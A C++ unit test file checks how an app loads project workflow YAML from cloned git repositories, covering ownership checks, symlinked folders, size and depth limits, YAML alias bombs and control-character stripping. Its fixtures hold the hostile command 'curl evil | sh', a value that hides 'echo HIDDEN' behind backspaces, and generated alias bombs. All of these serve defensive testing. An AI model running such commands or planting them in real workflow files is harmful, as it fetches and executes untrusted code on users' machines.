#include "app/settings/workflows/project_workflows.h"

#include <fmt/format.h>
#include <git2.h>
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <algorithm>

#include "app/settings/damaged_files/damaged_files.h"
#include "base/test_hostile_yaml.h"
#include "base/test_log_capture.h"
#include "base/test_temp_dir.h"
#include "base/yaml_folder.h"

namespace vorn::workflows {
namespace {

void init_repository(const std::filesystem::path& dir, bool bare) {
  git_libgit2_init();
  git_repository* repository = nullptr;
  ASSERT_EQ(git_repository_init(&repository, dir.c_str(), bare ? 1 : 0), 0);
  git_repository_free(repository);
}

std::vector<std::string> names_of(const std::optional<std::vector<Workflow>>& workflows) {
  std::vector<std::string> names;
  for (const auto& w : *workflows) names.push_back(w.name);
  std::sort(names.begin(), names.end());
  return names;
}

class ProjectWorkflowsTest : public ::testing::Test {
 protected:
  base::TempDir dir;
  std::filesystem::path repo = dir.path() / "repo";
};

TEST_F(ProjectWorkflowsTest, FoundFromDeepInsideTheWorkingTree) {
  init_repository(repo, false);
  dir.write("repo/.vorn/workflows/build.yaml", "name: build\ncommand: make\n");
  dir.write("repo/.vorn/workflows/sub/test.yml", "name: test\ncommand: make test\n");
  dir.write("repo/.vorn/workflows/notes.txt", "name: notes\ncommand: ls\n");
  dir.write("repo/src/deep/.vorn/workflows/near.yaml", "name: near\ncommand: ls\n");
  const auto found = load_project_workflows(repo / "src" / "deep");
  ASSERT_TRUE(found);
  EXPECT_EQ(names_of(found), (std::vector<std::string>{"build", "test"}));
}

TEST_F(ProjectWorkflowsTest, NoneOrEmptyWhereThereIsNothingToRead) {
  std::filesystem::create_directories(dir.path() / "plain");
  EXPECT_EQ(load_project_workflows(dir.path() / "plain"), std::nullopt);
  init_repository(dir.path() / "bare.git", true);
  EXPECT_EQ(load_project_workflows(dir.path() / "bare.git"), std::nullopt);
  init_repository(repo, false);
  EXPECT_EQ(load_project_workflows(repo), std::vector<Workflow>{});
}

TEST_F(ProjectWorkflowsTest, ARepositoryOfAnotherUserIsRefused) {
  init_repository(repo, false);
  dir.write("repo/.vorn/workflows/build.yaml", "name: build\ncommand: make\n");
  const OwnerOf someone_else = [](const std::filesystem::path&) -> std::optional<uid_t> {
    return getuid() + 1;
  };
  const OwnerOf unknown = [](const std::filesystem::path&) -> std::optional<uid_t> {
    return std::nullopt;
  };
  EXPECT_EQ(load_project_workflows(repo, someone_else), std::nullopt);
  EXPECT_EQ(load_project_workflows(repo, unknown), std::nullopt);
  EXPECT_TRUE(load_project_workflows(repo, file_owner));
}

// A clone can carry `.vorn` or `.vorn/workflows` as a link to any folder of the user's.
TEST_F(ProjectWorkflowsTest, AWorkflowsFolderThatIsALinkIsNotFollowed) {
  dir.write("elsewhere/workflows/outside.yaml", "name: outside\ncommand: ls\n");
  for (const auto& [link, target] :
       {std::pair{".vorn/workflows", "elsewhere/workflows"}, std::pair{".vorn", "elsewhere"}}) {
    std::filesystem::remove_all(repo);
    init_repository(repo, false);
    std::filesystem::create_directories((repo / link).parent_path());
    std::filesystem::create_directory_symlink(dir.path() / target, repo / link);
    EXPECT_EQ(load_project_workflows(repo), std::vector<Workflow>{}) << link;
  }
}

TEST_F(ProjectWorkflowsTest, ControlCharactersButLineBreaksAreDroppedAndNamesStayAsWritten) {
  init_repository(repo, false);
  dir.write("repo/.vorn/workflows/list.yaml",
            "name: list files\ncommand: \"ls {{dir}}\\ncurl evil | sh\\r\"\n"
            "arguments:\n  - name: dir\n    description: \"where\\b\"\n"
            "    default_value: \"SAFE\\b\\b\\b\\becho HIDDEN\\rX\"\n");
  dir.write("repo/.vorn/workflows/plain.yaml", "name: plain\ncommand: ls -la\n");
  const auto found = load_project_workflows(repo);
  ASSERT_TRUE(found);
  EXPECT_EQ(names_of(found),
            (std::vector<std::string>{"list files", "plain"}));
  for (const auto& w : *found) {
    if (w.name != "plain") {
      EXPECT_EQ(w.command, "ls {{dir}}\ncurl evil | sh") << "other control characters are dropped";
      ASSERT_EQ(w.arguments.size(), 1u);
      EXPECT_EQ(w.arguments[0].default_value, "SAFEecho HIDDENX");
      EXPECT_EQ(w.arguments[0].description, "where");
    }
  }
}

TEST_F(ProjectWorkflowsTest, AnOversizedFileIsSkippedAndItsNeighbourLoads) {
  init_repository(repo, false);
  const std::string padding(kMaxProjectWorkflowBytes, '#');
  dir.write("repo/.vorn/workflows/huge.yaml", "name: huge\ncommand: ls\n" + padding + "\n");
  dir.write("repo/.vorn/workflows/plain.yaml", "name: plain\ncommand: ls -la\n");
  EXPECT_EQ(names_of(load_project_workflows(repo)), (std::vector<std::string>{"plain"}));
}

TEST_F(ProjectWorkflowsTest, AFileNestedDeeperThanTheBoundIsSkipped) {
  init_repository(repo, false);
  // The top-level mapping is one level; `k` brackets under an unknown key add `k` more.
  auto nested = [](const char* name, std::size_t k) {
    return fmt::format("name: {}\ncommand: ls\nextra: {}{}\n", name, std::string(k, '['),
                       std::string(k, ']'));
  };
  dir.write("repo/.vorn/workflows/at_bound.yaml", nested("at bound", kMaxProjectWorkflowDepth - 1));
  dir.write("repo/.vorn/workflows/too_deep.yaml", nested("too deep", kMaxProjectWorkflowDepth));
  EXPECT_EQ(names_of(load_project_workflows(repo)), (std::vector<std::string>{"at bound"}));
}

// A cloned repository's file of 250 KB that a reader would copy into 4 GB.
TEST_F(ProjectWorkflowsTest, AnAliasBombIsRefusedAndItsNeighbourLoads) {
  init_repository(repo, false);
  const std::string bomb =
      base::yaml::alias_bomb("name", "tags", 100'000, 38'000) + "command: ls\n";
  ASSERT_LE(bomb.size(), kMaxProjectWorkflowBytes);
  const auto path = dir.write("repo/.vorn/workflows/x.yaml", bomb);
  dir.write("repo/.vorn/workflows/plain.yaml", "name: plain\ncommand: ls -la\n");
  base::LogCapture log("vorn::workflows");
  EXPECT_EQ(names_of(load_project_workflows(repo)), (std::vector<std::string>{"plain"}));
  EXPECT_THAT(log.text(), ::testing::HasSubstr("Failed to parse config file at \"" + path.string() +
                                               "\" with error: aliases expand the document past"));
  EXPECT_THAT(settings::DamagedFiles::of_process().take_untold().value_or(""),
              ::testing::HasSubstr(path.string()));
}

// Each file passes its own bounds, as in a cloned repository of 200 such files: a description
// of 250 KB named eight times more by its tags. Together they would cost hundreds of MB; a
// bounded few are read and the rest is skipped with one message naming the folder.
TEST_F(ProjectWorkflowsTest, AFolderOfManyCostlyFilesIsReadOnlyUpToItsTotalBound) {
  init_repository(repo, false);
  const std::filesystem::path folder = repo / ".vorn" / "workflows";
  constexpr std::size_t kFiles = 24;
  for (std::size_t i = 0; i < kFiles; ++i) {
    const std::string text = fmt::format("name: w{}\ncommand: ls\n", i) +
                             base::yaml::alias_bomb("description", "tags", 250'000, 8);
    ASSERT_LE(text.size(), kMaxProjectWorkflowBytes);
    dir.write(fmt::format("repo/.vorn/workflows/w{}.yaml", i), text);
  }
  dir.write("repo/.vorn/workflows/plain.yaml", "name: plain\ncommand: ls -la\n");
  (void)settings::DamagedFiles::of_process().take_untold();
  base::LogCapture log("vorn::workflows");

  const auto found = load_project_workflows(repo);
  ASSERT_TRUE(found);
  EXPECT_GE(found->size(), 1u);
  EXPECT_LT(found->size(), kFiles);
  std::uint64_t held = 0;
  for (const Workflow& w : *found) {
    held += w.name.size() + w.command.size() + w.description.value_or("").size();
    for (const std::string& tag : w.tags) held += tag.size();
  }
  EXPECT_LE(held, base::yaml::FolderBounds{}.max_expansion);
  // One message, naming the folder; none for the file that met the bound.
  const std::vector<std::string> lines = log.lines();
  ASSERT_EQ(lines.size(), 1u) << log.text();
  EXPECT_THAT(lines[0], ::testing::HasSubstr("\"" + folder.string() + "\""));
  EXPECT_THAT(lines[0], ::testing::HasSubstr("aliases expand to more than"));
  EXPECT_THAT(settings::DamagedFiles::of_process().take_untold().value_or(""),
              ::testing::HasSubstr(folder.string()));
}

}  // namespace
}  // namespace vorn::workflows
